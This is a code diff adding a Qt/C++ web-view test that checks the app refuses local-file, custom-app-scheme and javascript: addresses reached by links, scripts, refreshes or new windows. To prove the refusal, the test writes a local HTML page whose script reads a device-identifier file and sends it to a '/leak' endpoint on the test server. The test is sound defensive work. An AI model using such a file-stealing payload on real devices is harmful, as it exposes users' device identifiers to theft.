@@ -7,6 +7,7 @@
 #include "CustomNavigationController.h"
 #include "Des.h"
 #include "Device.h"
+#include "Folders.h"
 #include "Images.h"
 #include "InnerWebView.h"
 #include "Label.h"
@@ -25,8 +26,10 @@
 
 #include <QApplication>
 #include <QClipboard>
+#include <QDesktopServices>
 #include <QWebEngineSettings>
 #include <QWebEngineView>
+#include <QDir>
 #include <QFile>
 #include <QTest>
 #include <cmath>
@@ -50,6 +53,43 @@ QString evaluated(WebView *view, const QString &script)
         done = true;
     });
     return QTest::qWaitFor([&] { return done; }, 10000) ? result : QStringLiteral("(no answer)");
+}
+
+// Stands in for the desktop: records every address handed to it.
+class DesktopRecorder : public QObject
+{
+    Q_OBJECT
+public:
+    explicit DesktopRecorder(const QStringList &schemes)
+        : m_schemes(schemes)
+    {
+        for (const QString &scheme : m_schemes)
+            QDesktopServices::setUrlHandler(scheme, this, "open");
+    }
+    ~DesktopRecorder() override
+    {
+        for (const QString &scheme : m_schemes)
+            QDesktopServices::unsetUrlHandler(scheme);
+    }
+    QList<QUrl> opened;
+
+public slots:
+    void open(const QUrl &url) { opened.append(url); }
+
+private:
+    QStringList m_schemes;
+};
+
+// A link that fills the page, so that a tap anywhere follows it.
+QByteArray pageWithLink(const QString &title, const QString &href)
+{
+    return page(title, QString("<a id=\"go\" href=\"%1\" style=\"display:block;height:2000px\">走</a>").arg(href));
+}
+
+// A block that fills the page and runs a script when tapped.
+QByteArray pageWithScript(const QString &title, const QString &script)
+{
+    return page(title, QString("<div id=\"go\" onclick=\"%1\" style=\"height:2000px\">走</div>").arg(script));
 }
 
 QByteArray longPage()
@@ -392,6 +432,106 @@ private slots:
         web->webView()->evaluateJavaScript("window.open('data:text/html,<p>x</p>')", nullptr);
         QVERIFY(driver.waitFor([&log] { return log.contains("A new window for a data: address was refused"); }));
         QCOMPARE(web->webTitle, QStringLiteral("页面B"));
+    }
+
+    // Only web addresses load, whoever asks. A local page would run with the right to read local
+    // files (the device identifiers among them) and send them away; an address of another
+    // scheme must not reach the desktop. Each is refused and logged, and the page that asked
+    // stays as it was.
+    void onlyWebAddressesLoad_data()
+    {
+        QTest::addColumn<QString>("how"); // "first": the page's own address; else a tap in a page
+        QTest::addColumn<QString>("address");
+        QTest::addColumn<QString>("logged"); // empty where the engine itself refuses before asking
+        const QString local = "file://" + QDir::tempPath() + "/portal-client-test-steal.html";
+        const QString app = "meridianpocket://safepay/?ResultStatus=9000";
+        QTest::newRow("first address, local file") << "first" << local << "Loading a file: address was refused";
+        QTest::newRow("first address, another program") << "first" << app << "Loading a meridianpocket: address was refused";
+        QTest::newRow("first address, script") << "first" << "javascript:alert(1)" << "Loading a javascript: address was refused";
+        QTest::newRow("link to a local file") << "link" << local << "";
+        QTest::newRow("link to another program") << "link" << app << "A page load of a meridianpocket: address was refused";
+        QTest::newRow("script navigation") << "script" << local << "";
+        QTest::newRow("refresh to a local file") << "refresh" << local << "";
+        QTest::newRow("script navigation to another program") << "script" << app << "A page load of a meridianpocket: address was refused";
+        QTest::newRow("new window on a local file") << "window" << local << "";
+        QTest::newRow("new window for another program") << "window" << app << "A new window for a meridianpocket: address was refused";
+    }
+    void onlyWebAddressesLoad()
+    {
+        QFETCH(QString, how);
+        QFETCH(QString, address);
+        QFETCH(QString, logged);
+        // A local page that reads the device identifiers and sends them to a listener.
+        const QString secrets = Folders::settings() + "/DeviceIdentifiers.ini";
+        QFile stolen(QUrl(QString(address).replace("meridianpocket", "file")).toLocalFile());
+        if (address.startsWith("file:")) {
+            QVERIFY(stolen.open(QIODevice::WriteOnly));
+            stolen.write(QString("<html><body><script>"
+                                 "var x = new XMLHttpRequest(); x.open('GET', 'file://%1', false);"
+                                 "try { x.send(); } catch (e) {}"
+                                 "location.href = '%2/leak?got=' + encodeURIComponent(x.responseText || 'nothing');"
+                                 "</script></body></html>")
+                             .arg(secrets, m_portal->baseUrl())
+                             .toUtf8());
+            stolen.close();
+        }
+        QFile ini(secrets);
+        QVERIFY(ini.open(QIODevice::WriteOnly));
+        ini.write("[ids]\nvendor=secret-vendor-id\n");
+        ini.close();
+
+        const ScriptedReply html{200, "text/html; charset=utf-8", QByteArray(), 0, false};
+        ScriptedReply asking = html;
+        if (how == "link")
+            asking.body = pageWithLink("来源", address);
+        else if (how == "script")
+            asking.body = pageWithScript("来源", QString("location.href='%1'").arg(address));
+        else if (how == "refresh")
+            asking.body = page("来源", QString("<meta http-equiv=\"refresh\" content=\"1;url=%1\">").arg(address));
+        else if (how == "window")
+            asking.body = pageWithScript("来源", QString("window.open('%1')").arg(address));
+        m_portal->replyPath("/h/asking.html", asking);
+
+        DesktopRecorder desktop({"file", "meridianpocket", "javascript"});
+        Log::Capture log;
+        m_window.reset();
+        PageDriver driver(PageDriver::Wide, m_portal.get());
+        InnerWebView *web = nullptr;
+        if (how == "first") {
+            web = new InnerWebView;
+            web->webUrl = address;
+            QVERIFY(driver.openPushed(web));
+        } else {
+            web = openLoaded(driver, "/h/asking.html");
+            QVERIFY(web);
+            QVERIFY(driver.waitFor([web] { return web->webTitle == "来源"; }, 20000));
+            // Tapped twice: a refused tap must not leave the next one through.
+            if (how != "refresh") {
+                QVERIFY(driver.tap(web->webView()));
+                QTest::qWait(1000);
+                QVERIFY(driver.tap(web->webView()));
+            }
+        }
+        if (!logged.isEmpty())
+            QVERIFY2(driver.waitFor([&log, &logged] { return log.contains(logged); }, 20000),
+                     qPrintable(log.lines().join('\n')));
+        // Time for anything that got through to arrive: the page's loads have ended, and a while.
+        QVERIFY(driver.waitFor([web] { return web->webView() && web->webView()->loadCount() > 0; }, 20000));
+        QTest::qWait(2000);
+        // (This engine may not reach a listener on this machine from a local page, so the
+        // attempt counts as much as an arrival.)
+        QVERIFY(requestsFor("/leak").isEmpty());
+        QVERIFY2(!web->webView()->currentUrl().toString().contains("/leak"), qPrintable(web->webView()->currentUrl().toString()));
+        QCOMPARE(desktop.opened, QList<QUrl>());
+        if (how != "first") {
+            QCOMPARE(web->webView()->currentUrl().path(), QString("/h/asking.html"));
+            QCOMPARE(evaluated(web->webView(), "document.title"), QString("来源"));
+        }
+        // Back still leaves the page.
+        QVERIFY(driver.tap(driver.navigation()->baseGen()->btnOfBack));
+        QVERIFY(driver.waitFor([&driver] { return driver.stack().size() == 1; }, 10000));
+        if (stolen.exists())
+            stolen.remove();
     }
 
     void withoutAddressThereIsNoWebView()
